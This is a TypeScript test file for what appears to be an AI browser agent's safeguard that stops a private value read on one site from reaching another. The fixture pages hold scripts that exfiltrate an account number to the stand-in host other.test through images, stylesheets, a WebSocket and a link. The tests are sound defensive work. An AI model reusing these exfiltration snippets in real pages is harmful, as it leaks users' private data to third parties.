@@ -1,0 +1,86 @@
+// A private value read on one site never reaches another, by any channel; nothing still paused
+// goes out when the tab is released.
+import { after, before, describe, test } from 'node:test';
+import assert from 'node:assert/strict';
+import { startStopRig, type StopRig } from './driver.ts';
+
+const VALUE = '110-234-567890';
+let rig: StopRig;
+before(async () => {
+  rig = await startStopRig({
+    'bank.test/account': `<title>내 계좌</title><p>계좌 번호: ${VALUE}</p>`,
+    'shop.test/form': `<title>주문서</title><input id="f"><button id="b">확인</button><script>
+      document.getElementById('b').onclick = () => {
+        const v = encodeURIComponent(document.getElementById('f').value || '${VALUE}');
+        new Image().src = 'http://other.test:' + location.port + '/plain.gif?v=nothing';
+        new Image().src = 'http://other.test:' + location.port + '/p.gif?v=' + v;
+        const l = document.createElement('link'); l.rel = 'stylesheet'; l.href = 'http://other.test:' + location.port + '/s.css?v=' + v; document.head.append(l);
+        try { new WebSocket('ws://other.test:' + location.port + '/ws?v=' + v); } catch {}
+      };</script>`,
+    'shop.test/go': `<title>검색</title><a id="b" href="">다른 곳에서 찾기</a><script>document.getElementById('b').href = 'http://other.test:' + location.port + '/search?q=${VALUE}';</script>`,
+    'shop.test/pay-later': '<title>결제</title><p>결제 화면</p>',
+  });
+});
+after(async () => {
+  await rig.dispose();
+});
+
+describe('a value read on one site is refused on another', () => {
+  test('after typing it: images and style sheets to another site are failed; a clean image goes', async () => {
+    const d = rig.drive(['주문서를 채워 줘']);
+    const o = await d.open(rig.site.url('bank', '/account'));
+    assert.equal(o.status, 'ok', JSON.stringify([o, d.judged.map((j) => [j.req.url, j.verdict])]));
+    d.recordLast();
+    assert.equal(d.core.st.taint.values.size > 0, true);
+    await d.open(rig.site.url('shop', '/form'));
+    const r = await d.press('#b', { kind: 'type', marks: { valueLoader: d.core.st.loader, typedLoader: d.core.st.loader }, waitFor: /p\.gif/ });
+    await waitUntil(() => rig.site.got('other', '/ws').length > 0);
+    await d.waitJudged(/s\.css/);
+    await d.waitJudged(/p\.gif/);
+    assert.equal(r.status, 'refused');
+    assert.equal(r.why, 'carries_private');
+    const out = rig.site.got('other', '/').filter((e) => !e.upgrade).map((e) => e.path);
+    assert.deepEqual(out, ['/plain.gif?v=nothing']);
+    // Neither the interception nor address blocking stops a socket handshake here: a socket is
+    // only seen, and a press that can send over an open one must go to the person.
+    assert.equal(d.sl.socketOpen(), true);
+    await d.s.close();
+  });
+
+  test('a link that carries it to another site is refused, and the page stays', async () => {
+    const d = rig.drive(['검색해 줘']);
+    await d.open(rig.site.url('bank', '/account'));
+    d.recordLast();
+    await d.open(rig.site.url('shop', '/go'));
+    const r = await d.press('#b', { waitFor: /search\?q=/ });
+    assert.equal(r.status, 'refused');
+    assert.equal(r.why, 'carries_private');
+    assert.deepEqual(rig.site.got('other', '/search'), []);
+    await d.s.close();
+  });
+});
+
+describe('releasing the tab', () => {
+  for (const failFirst of [true, false])
+    test(failFirst ? 'requests still paused are failed before interception is released' : 'without that, a paused write goes out the moment interception is released', async () => {
+      const d = rig.drive(['결제 화면 봐 줘']);
+      await d.open(rig.site.url('shop', '/pay-later'));
+      const open = d.gate(/\/pay-now/);
+      await d.core.send('Runtime.evaluate', { expression: `fetch('/pay-now', {method: 'POST', body: 'card_number=4111111111111111'}); 1` });
+      await d.waitPaused(/\/pay-now/);
+      if (failFirst) await d.sl.failPending();
+      await d.core.send('Fetch.disable', {});
+      await d.core.send('Runtime.evaluate', { expression: `fetch('/marker').then(() => 1)`, awaitPromise: true });
+      open();
+      assert.equal(rig.site.got('shop', '/pay-now').length, failFirst ? 0 : 1);
+      await d.s.close().catch(() => {});
+    });
+});
+
+async function waitUntil(f: () => boolean): Promise<void> {
+  const end = Date.now() + 10_000;
+  while (!f()) {
+    if (Date.now() > end) throw new Error('timed out');
+    await new Promise((r) => setTimeout(r, 20));
+  }
+}
